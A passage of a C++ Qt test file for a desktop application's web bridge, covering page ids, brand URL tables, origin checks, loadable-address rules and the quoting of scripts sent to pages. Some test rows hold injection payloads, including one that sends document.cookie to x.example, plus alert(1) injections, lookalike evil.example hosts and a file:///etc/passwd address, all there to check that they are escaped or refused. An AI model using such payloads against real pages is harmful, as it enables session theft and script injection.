// The web bridge without a display: the one bridge and its channel objects,
// page ids and the page registry, the page-id URL table, the language
// broadcast, page messages parsed off the GUI thread, the page functions
// with their ready guards and held-back scripts, page 32769's size reports,
// and the shutdown.
#include "browser/LinkWebEnginePage.h"
#include "browser/WebBridge.h"
#include "browser/WebFunctions.h"
#include "core/Config.h"
#include "core/InitSkin.h"
#include "tests/core/BrandFolder.h"
#include "tests/support/TestEnvironment.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QPointer>
#include <QSignalSpy>
#include <QThread>
#include <QWebChannel>
#include <QWebEngineView>

#include <functional>

namespace {

// An unreadable resource gives an empty object rather than an error: reading an unopened file
// yields no bytes, and those parse to a null document.
QJsonObject brandTable(const QString &kind)
{
    QFile file(QStringLiteral(":/config/%1_songvane.json").arg(kind));
    file.open(QIODevice::ReadOnly);
    return QJsonDocument::fromJson(file.readAll()).object();
}

// Loads this brand with the URL members it leaves empty added (and another
// application name when given).
bool loadBrand(const QJsonObject &urlMembers, const QString &appName = QString())
{
    // The folder object lives until this function returns, and InitSkin runs inside the return
    // expression, so the brand is loaded while the folder object still exists.
    BrandFolder folder;
    QJsonObject info = brandTable(QStringLiteral("info"));
    if (!appName.isEmpty())
        info.insert(QStringLiteral("appName"), appName);
    QJsonObject url = brandTable(QStringLiteral("url"));
    // insert() replaces a member that is already there, so a caller can override a URL of the
    // compiled-in brand as well as add one.
    for (auto it = urlMembers.begin(); it != urlMembers.end(); ++it)
        url.insert(it.key(), it.value());
    // The && chain fixes the order: all three tables are written before InitSkin reads the folder,
    // and a failed write returns false without touching the loaded brand. The brand is
    // process-wide, so a test that uses this function calls the plain InitSkin() at its end to put
    // the default one back.
    return folder.write(QStringLiteral("info"), QJsonDocument(info).toJson())
        && folder.write(QStringLiteral("color"), QJsonDocument(brandTable(QStringLiteral("color"))).toJson())
        && folder.write(QStringLiteral("url"), QJsonDocument(url).toJson()) && InitSkin(folder.path());
}

// One page function, the ready flag it waits for and what it sends.
struct PageCall
{
    // Doubles as the test row's name, and pageFunctionsWaitForTheirPage compares it with
    // "setSaveLocation" to pick out the one call with a second target, so renaming that entry
    // changes the test.
    const char *name;
    const char *guard; // "user", "search", "sites" or "" (none)
    std::function<void()> call;
    // The expected sends in order, each as "<page id>: <script>", the form in which initTestCase
    // records them in m_scripts.
    QStringList scripts;
};

// The user's record as the sites block and the help page get it.
QStringList userInfoScripts(const QString &argument)
{
    // arg() with two strings fills both markers in one pass, so a "%1" inside the argument would
    // stay as text instead of being replaced by the origin.
    const QString script = QStringLiteral("if (location.origin === '%1') window.getUserInfo(%2)")
                               .arg(WebBridge::ownPageOrigin(), argument);
    // Both pages get the same script, page 32769 first; the comparison with m_scripts is by
    // position, so the order counts.
    return {QStringLiteral("32769: ") + script, QStringLiteral("19: ") + script};
}

// The list of guarded page calls with the exact scripts they must send. The data function hands
// out indexes into it, and pageFunctionsWaitForTheirPage looks the entry up again by that index.
const QVector<PageCall> &pageCalls()
{
    // Built once, at the first call. The user-info rows take the origin from the brand loaded at
    // that moment, so the default brand must be in place by then. The path "/a%2b/" is there for
    // the marker handling: if a template's markers were filled one after the other, the "%2" in it
    // could be taken for the second marker and come out as "/a7b/". The row that is not JSON must
    // arrive as one quoted string, while valid JSON goes in unquoted as an object.
    static const QVector<PageCall> calls{
        {"showLoginDialog", "user", [] { WebFunctions::showLoginDialog(); }, {"16: window.userDialog('login');"}},
        {"logout", "user", [] { WebFunctions::logout(); }, {"16: window.userDialog('logout');"}},
        {"showAccountDialog", "user", [] { WebFunctions::showAccountDialog(); },
         {"16: window.userDialog('userCenter');"}},
        {"showAboutDialog", "user", [] { WebFunctions::showAboutDialog(); }, {"16: window.userDialog('about');"}},
        {"reloadAccountStatus", "user", [] { WebFunctions::reloadAccountStatus(); }, {"16: window.userReload();"}},
        {"setUserReload", "search", [] { WebFunctions::setUserReload(); }, {"16: window.userReload()"}},
        {"setDownloadDefaultQuality", "search", [] { WebFunctions::setDownloadDefaultQuality(720); },
         {"2: window.downloadDefaultQuality(\"720\");"}},
        {"setDownloadSubtitlesLanguage", "search", [] { WebFunctions::setDownloadSubtitlesLanguage("de"); },
         {"2: window.downloadSubtitles(\"de\");"}},
        {"setDownloadLocation", "search", [] { WebFunctions::setDownloadLocation("/music/"); },
         {"2: window.downloadLocation('/music/');"}},
        {"setTempImageLocation", "search", [] { WebFunctions::setTempImageLocation("/tmp/img/"); },
         {"2: window.imageTip(\"/tmp/img/\");"}},
        {"setVersionCode", "search", [] { WebFunctions::setVersionCode(); }, {"2: window.versionCode(1000)"}},
        {"setSaveLocation", "search", [] { WebFunctions::setSaveLocation("/save/"); },
         {"2: window.saveLocation(\"/save/\");"}},
        {"setChangeLocation", "search", [] { WebFunctions::setChangeLocation("/a%2b/", 7); },
         {"5: window.changeLocation('/a%2b/', 7);"}},
        {"setAdultContent", "search", [] { WebFunctions::setAdultContent(); }, {"32768: window.adultContent();"}},
        {"upgradePopupDialog", "", [] { WebFunctions::upgradePopupDialog("Update", "It's \"new\""); },
         {"512: window.popup(\"Update\",\"It's \\\"new\\\"\");"}},
        // Only a document of the own origin runs the call (tst_webpages
        // shows it in real pages).
        {"sitesPageSetUserInfo", "sites", [] { WebFunctions::sitesPageSetUserInfo("{\"name\":\"Ann\"}"); },
         userInfoScripts("{\"name\":\"Ann\"}")},
        {"sitesPageSetUserInfo, not JSON", "sites", [] { WebFunctions::sitesPageSetUserInfo("Ann');x('"); },
         userInfoScripts("\"Ann');x('\"")},
    };
    return calls;
}

// Passing true is more than setting flags: it also sends the scripts held back for the search and
// sites pages, so a test that wants to see only its own sends clears m_scripts afterwards. Passing
// false leaves held-back scripts where they are.
void setAllReady(bool ready)
{
    WebFunctions::setSearchPageReady(ready);
    WebFunctions::setSitesPageReady(ready);
    WebFunctions::setHomePageReady(ready);
    WebFunctions::setUserPageReady(ready);
}

} // namespace

// All tests share one bridge, and Qt Test runs the slots in the order they are declared, so that
// order matters. pageIdsAndNoPage needs untouched id counters, changeLocationBeforeAnyCurrentPage
// must run before a test calls setShowCurrentPageHistory, and terminationThenDestruction deletes
// the bridge. Add new tests between the second and the last of these.
class TestWebBridge : public QObject
{
    Q_OBJECT

private:
    // What the bridge asked pages to run since init() last cleared the list, as "<page id>:
    // <script>" in sending order. Tests can check scripts without loading a page, since the record
    // is taken from the toRunJs signal.
    QStringList m_scripts;
    QList<QThread *> m_notifyThreads;
    // Holds the symbolic link made by loadableAddresses_data. As a member it outlasts the data
    // function, so the link still exists while the rows run.
    QTemporaryDir m_folder;

private slots:
    void initTestCase()
    {
        QVERIFY(InitSkin());
        // Loading the brand must not create the bridge; only initWebBridge() does.
        QVERIFY(!WebBridge::Instance());
        // Without a parent nothing else deletes the bridge, which lets terminationThenDestruction
        // delete it by hand.
        WebBridge::initWebBridge(nullptr);
        WebBridge *bridge = WebBridge::Instance();
        QVERIFY(bridge);
        // The signal comes from the thread that calls the bridge, which is this object's thread in
        // these tests, so the lambda runs directly and m_scripts is up to date as soon as the call
        // returns.
        connect(bridge, &WebBridge::toRunJs, this, [this](int page, const QString &script) {
            // The script goes in last, and inserted text is not scanned again. For page 5 the
            // first arg() gives "5: %2", and a "%2" inside the script itself then stays untouched.
            m_scripts << QStringLiteral("%1: %2").arg(page).arg(script);
        });
        connect(bridge, &WebBridge::webJsNotify, this, [this] { m_notifyThreads << QThread::currentThread(); });
    }

    // Runs before each test function and each data row. The ready flags are static state of
    // WebFunctions and would otherwise carry over from the row before.
    void init()
    {
        m_scripts.clear();
        m_notifyThreads.clear();
        setAllReady(false);
    }

    void cleanup()
    {
        // This is the bridge's own deleteLaters(), which drops its pages, not
        // QObject::deleteLater(): the bridge itself stays for the next test. After the last test
        // there is no instance any more, hence the check.
        if (WebBridge::Instance())
            WebBridge::Instance()->deleteLaters();
        // Deferred deletions normally wait for the event loop. Delivering them here destroys the
        // pages now, so that none of them lives on into the next test.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    // Dynamic ids come from two counters; -1 is no page anywhere. (First:
    // the counters start with the bridge.)
    void pageIdsAndNoPage()
    {
        WebBridge *bridge = WebBridge::Instance();
        QCOMPARE(bridge->newWebPage()->getPageId(), 0x10000004);
        QCOMPARE(bridge->newWebPage()->getPageId(), 0x10000005);
        QCOMPARE(bridge->newWebPage()->getPageId(), 0x10000006);
        QVERIFY(bridge->pageIds().contains(0x10000006));
        // A load with neither view nor address still makes a page, and its id comes from the
        // second counter, which starts at 0x08000004.
        QCOMPARE(bridge->loadUrl(nullptr, QString(), true, false), 0x08000004);
        // The argument picks the counter: false continues the one used by newWebPage() (0x10000006
        // was the last, so 0x10000007), true the one used by loadUrl() (0x08000004, so
        // 0x08000005).
        QCOMPARE(bridge->newWebSiteViewPage(false), 0x10000007);
        QCOMPARE(bridge->newWebSiteViewPage(true), 0x08000005);
        QVERIFY(bridge->pageIds().contains(0x08000004));
        QVERIFY(!bridge->pageIds().contains(0x10000007)); // an id alone makes no page

        // A snapshot of the registry. The calls below must leave it unchanged, which shows that
        // none of them registers a page along the way.
        const QList<int> ids = bridge->pageIds();
        // Even the request to create a missing page is refused for -1.
        QVERIFY(!bridge->getPage(-1, true));
        QVERIFY(!bridge->isPageLoadFinished(-1));
        QCOMPARE(bridge->getPageContentSize(-1), QSize(0, 0));
        QCOMPARE(bridge->url(-1), QUrl());
        QVERIFY(!bridge->getPageHistory(-1));
        QVERIFY(!bridge->canGoBack(-1));
        bridge->setPageTranslucent(-1, true);
        bridge->setAudioMuted(-1, true);
        bridge->toHtml(-1, QString());
        bridge->reload(-1);
        bridge->loadUrl(nullptr, -1, QStringLiteral("http://127.0.0.1:1/"));
        // runJs() for -1 must not even emit toRunJs; the empty m_scripts below shows it.
        bridge->runJs(-1, QStringLiteral("window.nothing();"));
        QWebEngineView view;
        bridge->setCurrentWebPage(&view, -1);
        QCOMPARE(bridge->currentPage(&view), -1);
        QCOMPARE(bridge->currentPage(nullptr), -1);
        QCOMPARE(bridge->pageIds(), ids);
        QVERIFY(m_scripts.isEmpty());

        // Ids without a page: the queries make none.
        QVERIFY(!bridge->getPage(77, false));
        // Unlike -1, 77 is a usable id that simply has no page yet. Queries, history steps and
        // closing must cope with that and create nothing.
        QCOMPARE(bridge->url(77), QUrl());
        QVERIFY(!bridge->getPageHistory(77));
        QSignalSpy history(bridge, &WebBridge::sShowCurrentPageHistory);
        bridge->back(77);
        bridge->forward(77);
        bridge->closePage(77);
        bridge->deleteLater(77);
        QCOMPARE(history.count(), 0);
        QCOMPARE(bridge->pageIds(), ids);

        // A page shown in a view is known by its id; closing destroys it at
        // once.
        bridge->setCurrentWebPage(&view, 77);
        // Putting an id in front of a view creates its page when there is none: getPage(77, false)
        // found nothing before this call and finds a page after it.
        QCOMPARE(bridge->currentPage(&view), 77);
        QPointer<LinkWebEnginePage> page = bridge->getPage(77, false);
        QVERIFY(page);
        // A page that never started a load counts as finished.
        QVERIFY(bridge->isPageLoadFinished(77));
        bridge->closePage(77);
        QVERIFY(page.isNull());
        QVERIFY(!bridge->pageIds().contains(77));

        // An id registered with an object that is no page gives no page and
        // keeps its object.
        QPointer<QObject> plain = new QObject;
        bridge->registerPage(78, plain);
        // The request to create a page does not replace the registered object, although that
        // object is not a web page.
        QVERIFY(!bridge->getPage(78, true));
        QVERIFY(!bridge->isPageLoadFinished(78));
        QVERIFY(bridge->pageIds().contains(78));
        // closePage() destroys whatever is registered under the id, so registering hands the
        // object over to the bridge.
        bridge->closePage(78);
        QVERIFY(plain.isNull());
    }

    // Before the main area has reported a page in front there is none.
    void changeLocationBeforeAnyCurrentPage()
    {
        WebBridge *bridge = WebBridge::Instance();
        QCOMPARE(bridge->currentPageId(), -1);
        const QList<int> ids = bridge->pageIds();
        // With the search page ready, the ready guard cannot be what stops the call. What stops it
        // is the target: the script goes to the current page, which is still -1.
        WebFunctions::setSearchPageReady(true);
        WebFunctions::setChangeLocation(QStringLiteral("/music/"), 1);
        QVERIFY(m_scripts.isEmpty());
        QCOMPARE(bridge->pageIds(), ids);
    }

    // The address depends on the page id and on the loaded brand. An empty appName keeps the
    // brand's own name, and ownSitePage turns on useOemSitePage, which moves the pages to the
    // oemJsServer address and empties the product address.
    void pageUrls_data()
    {
        QTest::addColumn<QString>("appName");
        QTest::addColumn<bool>("ownSitePage");
        QTest::addColumn<int>("pageId");
        QTest::addColumn<QString>("url");

        const QString script = QStringLiteral("http://127.0.0.1:1/script");
        // The "/web" between the script server and "download2" is the jsServerDirectory member
        // that pageUrls() puts into the brand.
        const QString d = script + QStringLiteral("/web/download2");
        const QString u = script + QStringLiteral("/web/user2");
        // dt is the clock as two digits each for year, month, day, hour and minute: 3 March 2025,
        // 14:05 gives 25 03 03 14 05.
        const QString q = QStringLiteral("?language=en&dt=2503031405&Version=3.2.1&product=Songvane");
        // replace() changes its string in place, so it works on a copy; q is still needed for the
        // rows with the default name.
        const QString nuvottaQuery = QString(q).replace(QStringLiteral("Songvane"), QStringLiteral("Nuvotta"));
        const QString sites = QStringLiteral("https://sites.example/all");
        QTest::newRow("home") << "" << false << 1 << d + "/#/index" + q;
        QTest::newRow("search") << "" << false << 2 << d + "/#/search2" + q;
        QTest::newRow("discover") << "" << false << 8 << d + "/#/discover-download" + q;
        QTest::newRow("user") << "" << false << 16 << u + "/#/index" + q;
        QTest::newRow("help") << "" << false << 19 << u + "/#/help-exe" + q;
        // The update address is built from the script server alone: no jsServerDirectory and no
        // query.
        QTest::newRow("update") << "" << false << 512 << script + "/download-software/updates/Songvane-mac.json";
        QTest::newRow("product") << "" << false << 0x2000 << "https://product.example/tab" + q;
        QTest::newRow("product, own site page") << "" << true << 0x2000 << "";
        QTest::newRow("home, own site page")
            << "" << true << 1 << "https://oem.example/js/web/download2/#/index" + q;
        // The playlist page carries only its own type parameter, not the common query.
        QTest::newRow("playlist") << "" << false << 0x4000 << d + "/#/playlist-all?type=all";
        QTest::newRow("sites") << "" << false << 0x8000 << d + "/#/index" + q;
        QTest::newRow("sites, Nuvotta") << "Nuvotta" << false << 0x8000 << "https://www.tiktok.com/explore";
        QTest::newRow("home, Nuvotta")
            << "Nuvotta" << false << 1 << d + "/#/index" + nuvottaQuery;
        QTest::newRow("sites block") << "" << false << 32769 << d + "/#/index" + q;
        QTest::newRow("suggestions") << "" << false << 0x10000 << d + "/#/search-associate" + q;
        QTest::newRow("history") << "" << false << 0x20000 << d + "/#/search-history" + q;
        // The table keeps the "/../" in the path as it is. isLoadableAddress() has to accept this
        // spelling as well as the resolved path, which loadableAddresses covers.
        QTest::newRow("player") << "" << false << 0x2000000
                                << "file:///" + QCoreApplication::applicationDirPath() + "/../Resources/play.html";
        QTest::newRow("external") << "" << false << 0x20000000 << "http://127.0.0.1:1/external/";
        QTest::newRow("full frame") << "" << false << 1024 << sites;
        QTest::newRow("0x800000") << "" << false << 0x800000 << sites;
        // Ids that the table does not know, dynamic ones included, fall back to sitesDefaultUrl.
        QTest::newRow("unknown") << "" << false << 3 << sites;
        QTest::newRow("dynamic") << "" << false << 0x10000004 << sites;
    }

    // One table, its query made at 14:05 on 3 March 2025.
    void pageUrls()
    {
        QFETCH(QString, appName);
        QFETCH(bool, ownSitePage);
        QFETCH(int, pageId);
        QFETCH(QString, url);
        QJsonObject members{{"jsServerDirectory", "/web"},
                            {"sitesDefaultUrl", "https://sites.example/all"},
                            {"productTabUrl", "https://product.example/tab"},
                            {"oemJsServer", "https://oem.example/js"}};
        if (ownSitePage)
            members.insert(QStringLiteral("useOemSitePage"), true);
        // The brand has to be loaded before getUrl() is asked, because the addresses are made from
        // the brand's members.
        QVERIFY(loadBrand(members, appName));
        // The 59 seconds show that the minute is cut off, not rounded: the query must say 1405,
        // not 1406.
        WebBridge::setClock([] { return QDateTime(QDate(2025, 3, 3), QTime(14, 5, 59)); });
        // An empty language means "en", which gives the "language=en" in the expected query
        // whatever an earlier test had set.
        WebBridge::Instance()->changeLanguage(QString());

        QCOMPARE(WebBridge::getUrl(pageId), url);

        WebBridge::setClock(nullptr);
        QVERIFY(InitSkin());
    }

    // A brand with its own site page has no product page address: the page
    // is shown and nothing is loaded.
    void emptyTableUrlOnlyShowsThePage()
    {
        QVERIFY(loadBrand({{"useOemSitePage", true}}));
        WebBridge *bridge = WebBridge::Instance();
        QSignalSpy started(bridge, &WebBridge::loadStarted);
        QWebEngineView view;
        // Loading by id alone takes the address from the table, which is empty for 0x2000 under
        // this brand, as the "product, own site page" row shows.
        bridge->loadUrl(&view, 0x2000);
        LinkWebEnginePage *page = bridge->getPage(0x2000, false);
        QVERIFY(page);
        QCOMPARE(view.page(), page);
        QCOMPARE(bridge->currentPage(&view), 0x2000);
        // A load would start asynchronously, so the event loop gets 50 ms to bring a loadStarted
        // signal before its absence is checked.
        QTest::qWait(50);
        QVERIFY(page->url().isEmpty());
        QCOMPARE(started.count(), 0);
        QVERIFY(InitSkin());
    }

    // The channel rule: the own script server's scheme, host and port.
    void ownPages_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("own");
        QTest::newRow("a page of the script server") << "http://127.0.0.1:1/script/download2/#/index" << true;
        QTest::newRow("another path") << "http://127.0.0.1:1/other?x=1" << true;
        QTest::newRow("letter case") << "HTTP://127.0.0.1:1/" << true;
        QTest::newRow("another port") << "http://127.0.0.1:2/script/" << false;
        // Without a port the address means http's default port 80, not the server's port 1.
        QTest::newRow("no port") << "http://127.0.0.1/script/" << false;
        QTest::newRow("https") << "https://127.0.0.1:1/script/" << false;
        QTest::newRow("another host") << "http://localhost:1/script/" << false;
        QTest::newRow("host as a prefix") << "http://127.0.0.1.evil.example:1/" << false;
        // The text begins with exactly the own origin, but the part before "@" is a user name and
        // password, and the host is evil.example. A comparison of the beginning of the text would
        // accept this address; comparing the parsed scheme, host and port does not.
        QTest::newRow("user part") << "http://127.0.0.1:1@evil.example/" << false;
        QTest::newRow("file") << "file:///127.0.0.1:1/play.html" << false;
        QTest::newRow("about:blank") << "about:blank" << false;
        QTest::newRow("empty") << "" << false;
    }

    void ownPages()
    {
        QFETCH(QString, url);
        QFETCH(bool, own);
        // The rows are written for this origin. If the default brand's script server changes, this
        // line fails first and points to the cause.
        QCOMPARE(WebBridge::ownPageOrigin(), QStringLiteral("http://127.0.0.1:1"));
        QCOMPARE(WebBridge::isOwnPageUrl(QUrl(url)), own);
    }

    // What a page of the application may show: web addresses (the own
    // pages among them) and the hidden player page, however its address is
    // written; no other file, script or scheme.
    void loadableAddresses_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("loadable");
        const QString resources = QCoreApplication::applicationDirPath() + QStringLiteral("/../Resources/");
        QTest::newRow("own page") << "http://127.0.0.1:1/script/download2/#/index" << true;
        QTest::newRow("site") << "https://video.example/watch?v=1" << true;
        QTest::newRow("player page, table address") << WebBridge::getUrl(WebBridge::kPlayerPageId) << true;
        // canonicalPath() resolves the "/../" of the application's folder and is empty for a
        // folder that does not exist, so this row needs the Resources folder beside the test
        // program.
        QTest::newRow("player page, plain path")
            << QUrl::fromLocalFile(QDir(resources).canonicalPath() + QStringLiteral("/play.html")).toString() << true;
        QTest::newRow("player page with a query") << WebBridge::playerPageUrl() + QStringLiteral("?v=1") << true;
        QTest::newRow("another file beside it") << QUrl::fromLocalFile(resources + QStringLiteral("other.html")).toString()
                                                << false;
        QTest::newRow("a file of this machine") << "file:///etc/passwd" << false;
        // A file address is judged by its text: the file system is never
        // asked where a path a page chose leads.
        const QString link = m_folder.filePath(QStringLiteral("play.html"));
        // QFile::link() does not overwrite an existing file, so a link from an earlier call of
        // this data function is removed first.
        QFile::remove(link);
        QVERIFY(QFile::link(QDir(resources).canonicalPath() + QStringLiteral("/play.html"), link));
        // The link leads to the player page itself, yet its own path is a different text, so the
        // address is refused.
        QTest::newRow("a link to the player page") << QUrl::fromLocalFile(link).toString() << false;
        // The path is the right one, but the host part makes it a file of another machine.
        QTest::newRow("player page on another host")
            << QStringLiteral("file://elsewhere") + QDir(resources).canonicalPath() + QStringLiteral("/play.html") << false;
        QTest::newRow("script") << "javascript:alert(1)" << false;
        QTest::newRow("data") << "data:text/html,<b>x</b>" << false;
        QTest::newRow("another program's scheme") << "songvane-test-scheme://x/y" << false;
        QTest::newRow("about:blank") << "about:blank" << false;
        QTest::newRow("web scheme without host") << "http:///path" << false;
        QTest::newRow("empty") << "" << false;
    }

    void loadableAddresses()
    {
        QFETCH(QString, url);
        QFETCH(bool, loadable);
        QCOMPARE(WebBridge::isLoadableAddress(QUrl(url)), loadable);
    }

    void ownOriginFollowsTheScriptServer()
    {
        // The origin is a normalised form of the server address: the host in lower case, https's
        // default port 443 left out and the path "/js" dropped.
        QVERIFY(loadBrand({{"useOemSitePage", true}, {"oemJsServer", "https://Pages.Example:443/js"}}));
        QCOMPARE(WebBridge::ownPageOrigin(), QStringLiteral("https://pages.example"));
        QVERIFY(WebBridge::isOwnPageUrl(QUrl("https://pages.example/download2/")));
        QVERIFY(!WebBridge::isOwnPageUrl(QUrl("http://127.0.0.1:1/script/")));
        // A file address has no web origin, so the own origin becomes empty. No address may then
        // count as own, not even one below the configured folder; two empty origins must not be
        // taken for a match.
        QVERIFY(loadBrand({{"useOemSitePage", true}, {"oemJsServer", "file:///pages"}}));
        QCOMPARE(WebBridge::ownPageOrigin(), QString());
        QVERIFY(!WebBridge::isOwnPageUrl(QUrl("file:///pages/download2/")));
        QVERIFY(InitSkin());
    }

    void onlyTheFirstInitCreatesTheBridge()
    {
        WebBridge *bridge = WebBridge::Instance();
        // The second call must neither make a new bridge nor give the existing one this object as
        // its parent; with a parent, the bridge would be deleted together with it.
        WebBridge::initWebBridge(this);
        QCOMPARE(WebBridge::Instance(), bridge);
        QCOMPARE(bridge->parent(), nullptr);

        const QHash<QString, QObject *> objects = bridge->channel()->registeredObjects();
        // The exact count makes this list the complete set of objects that pages can reach.
        // "bridge" and "qtObject" are two names for the same object, so an object newly added to
        // the channel has to be entered here as well.
        QCOMPARE(objects.size(), 3);
        QCOMPARE(objects.value(QStringLiteral("bridge")), bridge);
        QCOMPARE(objects.value(QStringLiteral("qtObject")), bridge);
        QCOMPARE(objects.value(QStringLiteral("config")), Config::Instance());
    }

    void languageGoesToEveryRegisteredPage()
    {
        WebBridge *bridge = WebBridge::Instance();
        // The ids are registered out of order on purpose: the broadcast below is expected in
        // ascending order, 1, 2, 16. Plain objects are enough, because the bridge emits toRunJs
        // for every registered id without needing a real page.
        bridge->registerPage(16, new QObject(this));
        bridge->registerPage(2, new QObject(this));
        bridge->registerPage(1, new QObject(this));
        bridge->registerPage(-1, new QObject(this)); // no page has id -1

        bridge->changeLanguage(QStringLiteral("de"));
        QCOMPARE(bridge->lan(), QStringLiteral("de"));
        QCOMPARE(m_scripts, (QStringList{"1: window.languageChange ('de');",
                                          "2: window.languageChange ('de');",
                                          "16: window.languageChange ('de');"}));

        m_scripts.clear();
        // An empty language falls back to "en", and the pages are told "en", not an empty text.
        bridge->changeLanguage(QString());
        QCOMPARE(bridge->lan(), QStringLiteral("en"));
        QCOMPARE(m_scripts.size(), 3);
        QCOMPARE(m_scripts.first(), QStringLiteral("1: window.languageChange ('en');"));
    }

    // Whatever the language text holds, the pages get it as one quoted
    // argument: the call stays the one call.
    void languageTextIsQuoted()
    {
        WebBridge *bridge = WebBridge::Instance();
        bridge->registerPage(1, new QObject(this));
        // The first quote in the text would end the string argument and make the rest a statement
        // of its own. Every ' has to arrive as \', so that the literal ends only at the closing
        // quote of the call.
        const QString hostile = QStringLiteral("en'); fetch('https://x.example/?c='+document.cookie); ('");
        bridge->changeLanguage(hostile);
        QCOMPARE(m_scripts, QStringList{QStringLiteral(
                                "1: window.languageChange ('en\\'); fetch(\\'https://x.example/?c=\\'+document.cookie); (\\'');")});
        m_scripts.clear();
        // Event type 12 passes its text on as the first argument, so it needs the same quoting as
        // the language call.
        WebBridge::collectGaEvent(12, hostile);
        QCOMPARE(m_scripts, QStringList{QStringLiteral(
                                "1: window.gtagClientEvent('en\\'); fetch(\\'https://x.example/?c=\\'+document.cookie); (\\'', "
                                "'language', 'surface')")});
        // The bridge outlives the test and keeps its language, so the odd text is replaced again.
        bridge->changeLanguage(QStringLiteral("en"));
    }

    // Texts for the search page go in quoted as well.
    void searchPageTextsAreQuoted()
    {
        // Once the page is ready, searchKeyword() sends at once instead of holding its script
        // back. Both calls use double-quoted literals, so here it is the " that has to be escaped.
        WebFunctions::setSearchPageReady(true);
        WebFunctions::searchKeyword(QStringLiteral("a\"); alert(1); (\""));
        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("de\"); alert(1); (\""));
        QCOMPARE(m_scripts, (QStringList{"2: window.searchResult(\"a\\\"); alert(1); (\\\"\");",
                                          "2: window.downloadSubtitles(\"de\\\"); alert(1); (\\\"\");"}));
    }

    void deleteLatersDeletesEveryPageOnce()
    {
        WebBridge *bridge = WebBridge::Instance();
        QPointer<QObject> kept = new QObject;
        QPointer<QObject> gone = new QObject;
        bridge->registerPage(2, kept);
        bridge->registerPage(0x10000004, gone);
        // The registry must notice that the object is gone. If it kept a dangling pointer,
        // deleteLaters() below would touch freed memory.
        delete gone; // a page already destroyed elsewhere is skipped

        bridge->deleteLaters();
        // The registry is empty at once, while the objects themselves live until the deferred
        // deletions are delivered.
        QVERIFY(bridge->pageIds().isEmpty());
        QVERIFY(!kept.isNull()); // deferred, not at once
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(kept.isNull());

        // Nothing is left to tell about a language.
        bridge->changeLanguage(QStringLiteral("fr"));
        QVERIFY(m_scripts.isEmpty());
    }

    void pageMessagesArriveInOrderInTheGuiThread()
    {
        WebBridge *bridge = WebBridge::Instance();
        QSignalSpy spy(bridge, &WebBridge::webJsNotify);
        // A message counts only if it is a JSON object with both "key" and "value". Four of the
        // eight do: the first, "download", the one with key 7 and "last". Further members are
        // ignored.
        const QStringList messages = {
            QStringLiteral("{\"key\":\"search_page_ready\",\"value\":{}}"),
            QStringLiteral("not json"),
            QStringLiteral("[\"key\",\"value\"]"),
            QStringLiteral("{\"key\":\"only a key\"}"),
            QStringLiteral("{\"value\":\"only a value\"}"),
            QStringLiteral("{\"key\":\"download\",\"value\":[1,2],\"extra\":true}"),
            QStringLiteral("{\"key\":7,\"value\":null}"),
            QStringLiteral("{\"key\":\"last\",\"value\":\"it's done\"}"),
        };
        for (const QString &message : messages)
            bridge->notifyWebView(message);
        // Parsing happens on another thread, so the results have to be waited for. The messages
        // keep their order and the last one is valid, so once four signals are in, the broken ones
        // before it have been dealt with too.
        QTRY_COMPARE(spy.size(), 4);

        QCOMPARE(spy.at(0).at(0).toString(), QStringLiteral("search_page_ready"));
        QCOMPARE(spy.at(0).at(1).value<QJsonValue>(), QJsonValue(QJsonObject()));
        QCOMPARE(spy.at(1).at(0).toString(), QStringLiteral("download"));
        QCOMPARE(spy.at(1).at(1).value<QJsonValue>(), QJsonValue(QJsonArray{1, 2}));
        // A key that is present but not a string still passes; it is delivered as an empty text.
        QCOMPARE(spy.at(2).at(0).toString(), QString()); // a key that is no text
        // A null value is a value: the message is delivered, unlike the one without a "value"
        // member.
        QCOMPARE(spy.at(2).at(1).value<QJsonValue>(), QJsonValue(QJsonValue::Null));
        QCOMPARE(spy.at(3).at(0).toString(), QStringLiteral("last"));
        QCOMPARE(spy.at(3).at(1).value<QJsonValue>(), QJsonValue(QStringLiteral("it's done")));
        for (QThread *thread : qAsConst(m_notifyThreads))
            QCOMPARE(thread, QThread::currentThread());
    }

    void searchPageFunctionsWaitForItsReadiness()
    {
        // These two calls are dropped, not held back: after the page becomes ready only the later
        // 8640 and "zh" appear. searchKeyword() and gaEvent() behave differently, as the next test
        // shows.
        WebFunctions::setDownloadDefaultQuality(720);
        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("de"));
        QVERIFY(m_scripts.isEmpty());
        QVERIFY(!WebFunctions::isSearchPageReady());

        WebFunctions::setSearchPageReady(true);
        QVERIFY(WebFunctions::isSearchPageReady());
        WebFunctions::setDownloadDefaultQuality(8640);
        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("zh"));
        QCOMPARE(m_scripts, (QStringList{"2: window.downloadDefaultQuality(\"8640\");",
                                          "2: window.downloadSubtitles(\"zh\");"}));
    }

    // Scripts for the search and sites pages wait for them; the last one
    // wins and runs once.
    void heldBackScriptsRunOnceWhenTheirPageIsReady()
    {
        // The search page has a single slot, so "xyz" replaces "abc". The gaEvent() text waits in
        // the sites page's slot. setHideAdult() finds no registered page, and setUserReload() is
        // dropped because the search page is not ready.
        WebFunctions::searchKeyword(QStringLiteral("abc"));
        WebFunctions::searchKeyword(QStringLiteral("xyz"));
        WebFunctions::gaEvent(QStringLiteral("'a', 'b'"));
        WebFunctions::setHideAdult(true);
        WebFunctions::setUserReload();
        QVERIFY(m_scripts.isEmpty());

        WebFunctions::setSearchPageReady(true);
        QCOMPARE(m_scripts, QStringList{"2: window.searchResult(\"xyz\");"});
        // The slot was emptied by the first call, so setting the flag again does not send the
        // search a second time.
        WebFunctions::setSearchPageReady(true);
        // This call waits for the search page's flag but sends its script to the user page, 16.
        WebFunctions::setUserReload();
        QCOMPARE(m_scripts.last(), QStringLiteral("16: window.userReload()"));

        // The scripts wait for the search and the user page and make
        // neither; the switch reaches the pages that exist.
        QVERIFY(!WebBridge::Instance()->pageIds().contains(2));
        QVERIFY(!WebBridge::Instance()->pageIds().contains(16));
        m_scripts.clear();
        // setHideAdult() goes only to pages in the registry, so pages 1 and 0x8000 (32768) are
        // registered here. Page 2 is not, and gets nothing.
